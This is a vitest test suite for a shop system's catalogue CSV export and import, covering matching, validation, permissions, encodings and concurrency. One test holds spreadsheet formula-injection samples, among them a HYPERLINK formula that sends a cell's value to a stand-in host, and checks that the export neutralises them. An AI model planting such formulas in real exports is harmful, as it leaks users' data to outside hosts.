import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { cashierToken, ownerToken, startServer, type TestServer } from '../../test/harness.js';
import { applyImport } from './catalogue-import.js';

let s: TestServer;
let owner: string;
let cashier: string;

const HEADER = 'Name,SKU,Category,Cost Price,Sell Price,Stock,Low Stock Alert,Barcode,Has Serials,Tax Rate';

const preview = (csv: string, token = owner) =>
  s.request('POST', '/api/inventory/import/preview', { token, body: { csv } });
const apply = (csv: string, token = owner) =>
  s.request('POST', '/api/inventory/import', { token, body: { csv } });
/** The file itself as the request's body, as the screen sends it. */
const sendFile = (path: string, bytes: Uint8Array, token = owner) =>
  s.request('POST', `/api/inventory/import${path}`, {
    token,
    body: bytes,
    headers: { 'content-type': 'text/csv' },
  });
const exported = async () => {
  const r = await s.request('GET', '/api/inventory/export', { token: owner });
  expect(r.status).toBe(200);
  expect(r.headers.get('content-type')).toMatch(/^text\/csv/);
  return r.body as string;
};

interface Row {
  name: string;
  sku: string | null;
  category: string | null;
  cost_price: number;
  sell_price: number;
  stock_qty: number;
  low_stock_alert: number;
  barcode: string | null;
  has_serials: number;
  notes: string | null;
  tax_rate: number | null;
}
const catalogue = () =>
  s.db
    .prepare(
      `SELECT name, sku, category, cost_price, sell_price, stock_qty, low_stock_alert, barcode, has_serials, notes,
         tax_rate
       FROM products ORDER BY name`,
    )
    .all() as Row[];

function addProduct(fields: Partial<Row> & { name: string }) {
  s.db
    .prepare(
      `INSERT INTO products (id, name, sku, category, cost_price, sell_price, stock_qty, low_stock_alert,
         barcode, has_serials, notes, tax_rate)
       VALUES (lower(hex(randomblob(8))), @name, @sku, @category, @cost_price, @sell_price, @stock_qty,
         @low_stock_alert, @barcode, @has_serials, @notes, @tax_rate)`,
    )
    .run({
      sku: null,
      category: null,
      cost_price: 0,
      sell_price: 0,
      stock_qty: 0,
      low_stock_alert: 5,
      barcode: null,
      has_serials: 0,
      notes: null,
      tax_rate: null,
      ...fields,
    });
}

beforeAll(async () => {
  s = await startServer();
  owner = await ownerToken(s);
  cashier = await cashierToken(s);
});
afterAll(() => s.close());
beforeEach(() => {
  s.db.exec('DELETE FROM product_serials; DELETE FROM products;');
});

describe('catalogue export and import', () => {
  it('reads back its own export unchanged, quotes and accents included', async () => {
    addProduct({
      name: 'Screen, "OLED" — Pixel 7',
      sku: 'SCR-P7',
      category: 'Spare Parts',
      cost_price: 42.5,
      sell_price: 89.99,
      stock_qty: 3,
      low_stock_alert: 2,
      barcode: '890123456789',
      has_serials: 0,
      notes: 'kept by the import',
    });
    addProduct({
      name: 'Phone X',
      sku: 'PX',
      sell_price: 300,
      has_serials: 1,
      low_stock_alert: 0,
      tax_rate: 12.5,
    });
    addProduct({ name: 'Labour', category: 'Services', sell_price: 25, stock_qty: 999, tax_rate: 0 });
    const before = catalogue();
    const csv = await exported();
    expect(csv.split('\r\n')[0]).toBe(HEADER);

    expect((await preview(csv)).body).toEqual({ created: 0, updated: 0, unchanged: 3, refused: [] });
    expect((await apply(csv)).body).toEqual({ success: true, created: 0, updated: 0, unchanged: 3 });
    expect(catalogue()).toEqual(before);
    // A spreadsheet saves UTF-8 with a byte-order mark before the header.
    expect((await preview(`\ufeff${csv}`)).body).toMatchObject({ unchanged: 3, refused: [] });

    const edited = csv.replace('Phone X,PX,,0,300,', 'Phone X,PX,,0,310,');
    expect((await apply(edited)).body).toEqual({ success: true, created: 0, updated: 1, unchanged: 2 });
    expect(catalogue()[1]).toMatchObject({ name: 'Phone X', sell_price: 310 });
  });

  it("reads a product's own tax rate: a number from 0 to 100 (a percent sign allowed); empty keeps it, or takes the shop's for a new one", async () => {
    addProduct({ name: 'Case', sku: 'C1', sell_price: 10, tax_rate: 5 });
    const header = 'Name,SKU,Sell Price,Tax Rate';
    expect((await preview([header, 'Book,B1,20,101', 'Pen,P1,2,abc'].join('\n'))).body.refused).toEqual([
      { line: 2, name: 'Book', reason: 'Tax rate must be a number from 0 to 100' },
      { line: 3, name: 'Pen', reason: 'Tax rate must be a number from 0 to 100' },
    ]);
    const r = await apply(
      [header, 'Case,C1,10,', 'Book,B1,20,15%', 'Gift card,G1,5,0', 'Pen,P1,2,'].join('\n'),
    );
    expect(r.body).toEqual({ success: true, created: 3, updated: 0, unchanged: 1 });
    expect(Object.fromEntries(catalogue().map((p) => [p.name, p.tax_rate]))).toEqual({
      Book: 15,
      Case: 5,
      'Gift card': 0,
      Pen: null,
    });
  });

  it('matches by SKU, else by barcode, creates the rest, and keeps stored values for empty cells', async () => {
    addProduct({ name: 'Cable', sku: 'CB-1', sell_price: 5, stock_qty: 10, category: 'Cables' });
    addProduct({ name: 'Case', barcode: '111', sell_price: 9, stock_qty: 4 });
    const csv = [
      'name,sku,sell_price,stock,barcode,category,serials',
      'USB-C Cable,CB-1,6.5,,,,',
      'Clear Case,,,12,111,Cases,no',
      'Charger,CH-20,25,8,,Power,yes',
      'Glass,,,,,,',
    ].join('\n');
    expect((await preview(csv)).body).toEqual({ created: 2, updated: 2, unchanged: 0, refused: [] });
    expect(catalogue()).toHaveLength(2);
    await apply(csv);
    expect(catalogue()).toMatchObject([
      { name: 'Charger', sku: 'CH-20', sell_price: 25, stock_qty: 8, category: 'Power', has_serials: 1 },
      { name: 'Clear Case', sku: null, barcode: '111', sell_price: 9, stock_qty: 12, category: 'Cases' },
      { name: 'Glass', sku: null, sell_price: 0, stock_qty: 0, low_stock_alert: 5, has_serials: 0 },
      { name: 'USB-C Cable', sku: 'CB-1', sell_price: 6.5, stock_qty: 10, category: 'Cables' },
    ]);
  });

  it.each([
    ['a missing name', ',A1,,,5,1,,,', 'Name is missing'],
    ['a price that is not a number', 'Cable,A1,,,five,1,,,', 'Sell price is not a number'],
    ['a negative cost', 'Cable,A1,,-2,5,1,,,', 'Cost price cannot be negative'],
    ['a stock with decimals', 'Cable,A1,,,5,1.5,,,', 'Stock is not a whole number'],
    ['an unknown serial flag', 'Cable,A1,,,5,1,,,maybe', 'Has serials must be yes or no'],
    [
      'several faults at once',
      ',A1,,x,5,-1,,,',
      'Name is missing; Cost price is not a number; Stock cannot be negative',
    ],
  ])('refuses %s with its reason and imports nothing', async (_label, bad, reason) => {
    addProduct({ name: 'Kept', sku: 'K1', sell_price: 1 });
    const csv = [HEADER, 'Kept,K1,,,2,,,,', bad].join('\n');
    const before = catalogue();
    const r = await preview(csv);
    expect(r.body.refused).toEqual([{ line: 3, name: bad.startsWith(',') ? '' : 'Cable', reason }]);
    expect(r.body).toMatchObject({ created: 0, updated: 1 });
    const applied = await apply(csv);
    expect(applied.status).toBe(400);
    expect(applied.body.error).toBe('Nothing was imported: 1 row of the file cannot be taken.');
    expect(catalogue()).toEqual(before);
  });

  it('refuses a SKU given twice and two rows for one product', async () => {
    addProduct({ name: 'Case', sku: 'CS', barcode: '222' });
    addProduct({ name: 'Cable', sku: 'CB' });
    const csv = [
      'Name,SKU,Barcode',
      'Glass,GL,',
      'Glass again,GL,',
      'Case new name,CS,',
      'Case by barcode,,222',
      'Renamed cable,CB,222',
    ].join('\n');
    expect((await preview(csv)).body).toEqual({
      created: 1,
      updated: 2,
      unchanged: 0,
      refused: [
        { line: 3, name: 'Glass again', reason: 'Duplicate SKU GL in the file (line 2)' },
        { line: 5, name: 'Case by barcode', reason: 'Matches the same product as line 4' },
      ],
    });
    // Found by SKU first, so the barcode of another product does not redirect the row.
    const byBarcodeWithHeldSku = ['Name,SKU,Barcode', 'Odd,CB,222'].join('\n');
    expect((await preview(byBarcodeWithHeldSku)).body.refused).toEqual([]);
  });

  it.each([
    ['an empty file', '', 'The file is empty.'],
    ['no name column', 'sku,price\nA,1', 'The file has no Name column.'],
    ['an unclosed quote', 'Name,SKU\n"Cable,A1\n', /^The file could not be read as CSV: /],
  ])('answers %s with 400 and changes nothing', async (_label, csv, message) => {
    addProduct({ name: 'Kept' });
    for (const r of [await preview(csv), await apply(csv)]) {
      expect(r.status).toBe(400);
      expect(r.body.error).toMatch(message);
    }
    expect(catalogue().map((p) => p.name)).toEqual(['Kept']);
  });

  it('is for the owner only', async () => {
    const csv = `${HEADER}\nCable,A1,,,5,1,,,`;
    expect((await preview(csv, cashier)).status).toBe(403);
    expect((await apply(csv, cashier)).status).toBe(403);
    expect((await s.request('GET', '/api/inventory/export', { token: cashier })).status).toBe(403);
    expect(catalogue()).toEqual([]);
  });

  it('writes cells a spreadsheet would run as formulas as text, and reads them back unchanged', async () => {
    const names = [
      '=HYPERLINK("http://x.example/?"&B2,"warranty")',
      '+1 Screen',
      '-Case',
      '@SUM(A1:A9)',
      "'Quoted already",
      "'=still text",
      "Plain 'quote' inside",
    ];
    for (const [i, name] of names.entries())
      addProduct({ name, sku: i === 2 ? '-SKU' : `S${i}`, category: '=cat' });
    const before = catalogue();
    const csv = await exported();
    const lines = csv.split('\r\n').slice(1, -1);
    for (const line of lines) {
      // Every cell that starts a formula starts with the quote instead.
      for (const cell of line.split(',')) expect(cell.replace(/^"/, '')).not.toMatch(/^[=+\-@]/);
    }
    expect(csv).toContain("'=cat");
    expect((await apply(csv)).body).toEqual({
      success: true,
      created: 0,
      updated: 0,
      unchanged: names.length,
    });
    expect(catalogue()).toEqual(before);
    // A shop's own file with such names (no quotes added) is read as written.
    s.db.exec('DELETE FROM products');
    expect((await apply([HEADER, '@home,H1,,,5,1,,,', "'plain,H2,,,5,1,,,"].join('\n'))).status).toBe(200);
    expect(catalogue().map((p) => p.name)).toEqual(["'plain", '@home']);
  });

  it.each([
    ['1e308', 'Stock', 'Stock is too large'],
    ['1e308', 'Cost Price', 'Cost price is too large'],
    ['1e308', 'Sell Price', 'Sell price is too large'],
    ['9007199254740993', 'Stock', 'Stock is too large'],
    ['1000000000000.5', 'Sell Price', 'Sell price is too large'],
    ['0x1F', 'Stock', 'Stock is not a number'],
    ['0x1F', 'Sell Price', 'Sell price is not a number'],
    ['Infinity', 'Cost Price', 'Cost price is not a number'],
    ['1_000', 'Sell Price', 'Sell price is not a number'],
  ])('refuses %s as %s, as entry by hand does', async (value, column, reason) => {
    const csv = [`Name,${column}`, `Cable,${value}`].join('\n');
    expect((await preview(csv)).body.refused).toEqual([{ line: 2, name: 'Cable', reason }]);
    expect((await apply(csv)).status).toBe(400);
    expect(catalogue()).toEqual([]);
  });

  it('takes the largest amounts entry by hand takes', async () => {
    const csv = ['Name,Cost Price,Sell Price,Stock', 'Big,1000000000000,999999999999.99,1000000000000'].join(
      '\n',
    );
    expect((await apply(csv)).status).toBe(200);
    expect(catalogue()[0]).toMatchObject({ cost_price: 1e12, sell_price: 999999999999.99, stock_qty: 1e12 });
  });

  it.each([
    ['a NUL in a name', 'Ca\u0000ble,A1', 'Name holds a control character'],
    ['a bell in a SKU', 'Cable,A\u00071', 'SKU holds a control character'],
    ['a tab in a name', '"Ca\tble",A1', 'Name holds a control character'],
    ['a line break in a name', '"Ca\nble",A1', 'Name holds a control character'],
  ])('refuses %s', async (_label, row, reason) => {
    const r = await preview(['Name,SKU', row].join('\n'));
    expect(r.body.refused).toEqual([expect.objectContaining({ reason })]);
  });

  /** "Name,Category" and a row in the encoding's bytes. */
  const TEXT = 'Name,Category\r\nCafé crème,Accessoires\r\nNaïve — 5€,Überzug\r\n';
  const utf16be = (text: string) => Buffer.from(text, 'utf16le').swap16();
  it.each<[string, Uint8Array, string]>([
    ['UTF-8', Buffer.from(TEXT, 'utf8'), 'UTF-8'],
    ['UTF-8 with a BOM', Buffer.from(`\ufeff${TEXT}`, 'utf8'), 'UTF-8 with BOM'],
    ['UTF-16LE with a BOM', Buffer.from(`\ufeff${TEXT}`, 'utf16le'), 'UTF-16LE'],
    ['UTF-16LE without one', Buffer.from(TEXT, 'utf16le'), 'UTF-16LE'],
    ['UTF-16BE with a BOM', utf16be(`\ufeff${TEXT}`), 'UTF-16BE'],
    // Windows-1252: é 0xE9, è 0xE8, ï 0xEF, — 0x97, € 0x80, Ü 0xDC.
    [
      'Windows-1252',
      Buffer.from(
        TEXT.replace(
          /[éèïÜ—€]/g,
          (c) =>
            `%${({ é: 'E9', è: 'E8', ï: 'EF', Ü: 'DC', '—': '97', '€': '80' } as Record<string, string>)[c]}`,
        )
          .split(/(%[0-9A-F]{2})/)
          .flatMap((part) =>
            part.startsWith('%') ? [Number.parseInt(part.slice(1), 16)] : [...Buffer.from(part, 'latin1')],
          ),
      ),
      'Windows-1252',
    ],
  ])('reads a file in %s and says so', async (_label, bytes, encoding) => {
    const r = await sendFile('/preview', bytes);
    expect(r.body).toEqual({ created: 2, updated: 0, unchanged: 0, refused: [], encoding });
    expect((await sendFile('', bytes)).body).toMatchObject({ success: true, created: 2, encoding });
    expect(catalogue().map((p) => [p.name, p.category])).toEqual([
      ['Café crème', 'Accessoires'],
      ['Naïve — 5€', 'Überzug'],
    ]);
  });

  it('keeps a stock change made while a large file is applied, where the file leaves the stock empty', async () => {
    addProduct({ name: 'Cable', sku: 'CB-1', sell_price: 5, stock_qty: 1000 });
    const rows = Array.from({ length: 20_000 }, (_, i) => `Part ${i},P-${i},,,2,1`);
    const csv = ['Name,SKU,Cost Price,Sell Price,Stock', 'Cable,CB-1,,6,', ...rows].join('\n');
    let sold = 0;
    let done = false;
    const sell = () => {
      if (done) return;
      s.db.prepare("UPDATE products SET stock_qty = stock_qty - 1 WHERE sku = 'CB-1'").run();
      sold += 1;
      setImmediate(sell);
    };
    setImmediate(sell);
    const result = await applyImport(s.db, { text: csv });
    done = true;
    expect(result).toMatchObject({ created: 20_000, updated: 1 });
    expect(sold).toBeGreaterThan(10);
    expect(s.db.prepare("SELECT stock_qty, sell_price FROM products WHERE sku = 'CB-1'").get()).toEqual({
      stock_qty: 1000 - sold,
      sell_price: 6,
    });
  });
});
